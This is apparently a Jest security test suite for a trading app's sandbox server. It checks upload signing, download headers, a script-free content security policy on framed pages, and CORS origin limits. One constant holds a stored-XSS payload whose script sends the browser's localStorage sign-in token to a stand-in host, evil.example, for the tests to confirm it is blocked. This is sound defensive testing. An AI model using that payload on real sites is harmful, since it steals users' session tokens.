/** @jest-environment node */
import { type SandboxHandle, startSandbox } from './server';
import { type TestResponse, request } from './testClient';

// The app keeps its sign-in token in the browser's storage of the sandbox's origin, so nothing
// served from that origin may run a script a stranger put there: uploads go only to the signed
// addresses and come back as downloads, the stand-in pages the app frames carry a script-free
// policy of their own, and the API trusts the app's origin only.

const DEVICE = { 'QTR-DEVICE-ID': 'device-under-test' };
const DEMO = { email: 'demo@quintara.example', password: 'Demo@1234' };
const STORED_PAGE =
  '<!DOCTYPE html><script>fetch("//evil.example/?" + localStorage.token)</script>';

let sandbox: SandboxHandle;
let appOrigin = '';

beforeAll(async () => {
  sandbox = await startSandbox({ port: 0, testMode: true, jwtSecret: 'origin', tickMs: 0 });
  appOrigin = sandbox.url.replace(/\/$/, '');
});
afterAll(() => sandbox.close());
afterEach(() => control('reset'));

function control(name: string, body: unknown = {}): Promise<TestResponse> {
  return request(`${sandbox.url}__control/${name}`, { method: 'POST', body: JSON.stringify(body) });
}

async function signedInPost(token: string, path: string, body: unknown): Promise<any> {
  const res = await request(`${sandbox.url}api/${path}`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/json', ...DEVICE, Authorization: `Bearer ${token}` },
    body: JSON.stringify(body),
  });
  return res.json();
}

/** The policy as directive name to its sources. */
function directives(policy: string): Map<string, string[]> {
  const map = new Map<string, string[]>();
  for (const part of policy.split(';')) {
    const [name, ...values] = part.trim().split(/\s+/);
    if (name) map.set(name, values);
  }
  return map;
}

describe('uploads', () => {
  test.each([
    'uploads/kyc/x/page.html',
    'uploads/kyc/0123456789abcdef01234567/pan.jpg',
    'uploads/x',
  ])('a file PUT to %s without a signature is refused and never served', async (path) => {
    const put = await request(`${sandbox.url}api/${path}`, {
      method: 'PUT',
      headers: { 'Content-Type': 'text/html' },
      body: STORED_PAGE,
    });
    expect(put.status).not.toBe(200);
    const read = await request(`${sandbox.url}api/${path}`);
    expect(read.status).toBe(404);
    expect(read.text).not.toContain('<script>');
  });

  test('a KYC picture goes to a signed address and comes back as a download', async () => {
    await control('user-record', { email: DEMO.email, user: { verified_kyc: false } });
    const login = await request(`${sandbox.url}api/auth/v1.0/loginUser`, {
      method: 'POST',
      headers: { 'Content-Type': 'application/json', ...DEVICE },
      body: JSON.stringify(DEMO),
    });
    const token: string = login.json().token;
    await signedInPost(token, 'kyc/v1.0/createKyc', { tnc: true });
    const pan = (extra: object = {}) => ({
      status: 'success',
      result: { '0': { type: 'pan', ...extra }, fileName: 'shot.jpg' },
      TxID: 'tx',
    });
    const target = (await signedInPost(token, 'kyc/v1.0/hvUpdateKyc', pan())).data;
    expect(target.signedRequest).toMatch(/\/api\/uploads\/signed\/[0-9a-f]+\?.*sig=/);
    const asPage = await request(target.signedRequest, {
      method: 'PUT',
      headers: { 'Content-Type': 'text/html' },
      body: STORED_PAGE,
    });
    expect(asPage.status).toBe(403);
    const picture = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10]);
    const put = await request(target.signedRequest, {
      method: 'PUT',
      headers: { 'Content-Type': 'image/jpeg' },
      body: picture,
    });
    expect(put.status).toBe(200);
    const recorded = await signedInPost(token, 'kyc/v1.0/hvUpdateKyc', pan({ url: target.url }));
    expect(recorded.data.taxIdentity.files.frontImg).toBe(target.url);

    const read = await request(target.url);
    expect(read.status).toBe(200);
    expect(read.headers['content-type']).toBe('image/jpeg');
    expect(read.headers['content-disposition']).toMatch(/^attachment/);
    expect(read.headers['x-content-type-options']).toBe('nosniff');
  });

  test("a verified case's seeded picture is a download too", async () => {
    const read = await request(`${sandbox.url}api/uploads/kyc/seed/usr_demo_0001.jpg`);
    expect(read.status).toBe(200);
    expect(read.headers['content-disposition']).toMatch(/^attachment/);
    expect(read.headers['x-content-type-options']).toBe('nosniff');
  });
});

describe('the stand-in pages the app frames', () => {
  const port = () => new URL(sandbox.url).port;
  test.each([
    ['a page of the main web site', '/site/terms-of-use', '127.0.0.1'],
    ['a page of the trading web site', '/web/deposit?coin=INR&mobikwik=success', '127.0.0.1'],
    ['a price chart', '/web/tradeGraphPage?market=INR-BTC&theme=LIGHT', '127.0.0.1'],
    ['a chart of no market', '/web/depthGraphPage?market=NO-SUCH&theme=DARK', '127.0.0.1'],
    ['the payment gateway', '/gateway/pay?amount=100', 'localhost'],
  ])('%s runs no script and may be framed by the app only', async (_name, address, host) => {
    const res = await request(`${sandbox.url}${address.slice(1)}`, {
      headers: { Host: `${host}:${port()}` },
    });
    expect(res.headers['content-type']).toMatch(/^text\/html/);
    expect(res.headers['x-content-type-options']).toBe('nosniff');
    const policy = directives(String(res.headers['content-security-policy'] ?? ''));
    expect(policy.get('default-src')).toEqual(["'none'"]);
    expect(policy.has('script-src')).toBe(false);
    expect(policy.get('frame-ancestors')).toEqual([`http://127.0.0.1:${port()}`]);
  });
});

describe('the API', () => {
  test.each([
    ['a call of the API', 'api/user/v1.0/getUser'],
    ['the coin content of the web site', 'site/priceContent?code=BTC'],
  ])("%s answers the app's origin and names no other", async (_name, address) => {
    const preflight = (origin: string) =>
      request(`${sandbox.url}${address}`, {
        method: 'OPTIONS',
        headers: { Origin: origin, 'Access-Control-Request-Method': 'POST' },
      });
    const own = await preflight(appOrigin);
    expect(own.status).toBe(204);
    expect(own.headers['access-control-allow-origin']).toBe(appOrigin);
    const stranger = await preflight('http://evil.example');
    expect(stranger.headers['access-control-allow-origin']).toBeUndefined();
    const plain = await request(`${sandbox.url}${address}`, {
      method: 'POST',
      headers: { Origin: 'http://evil.example', 'Content-Type': 'application/json' },
      body: '{}',
    });
    expect(plain.headers['access-control-allow-origin']).toBeUndefined();
  });
});
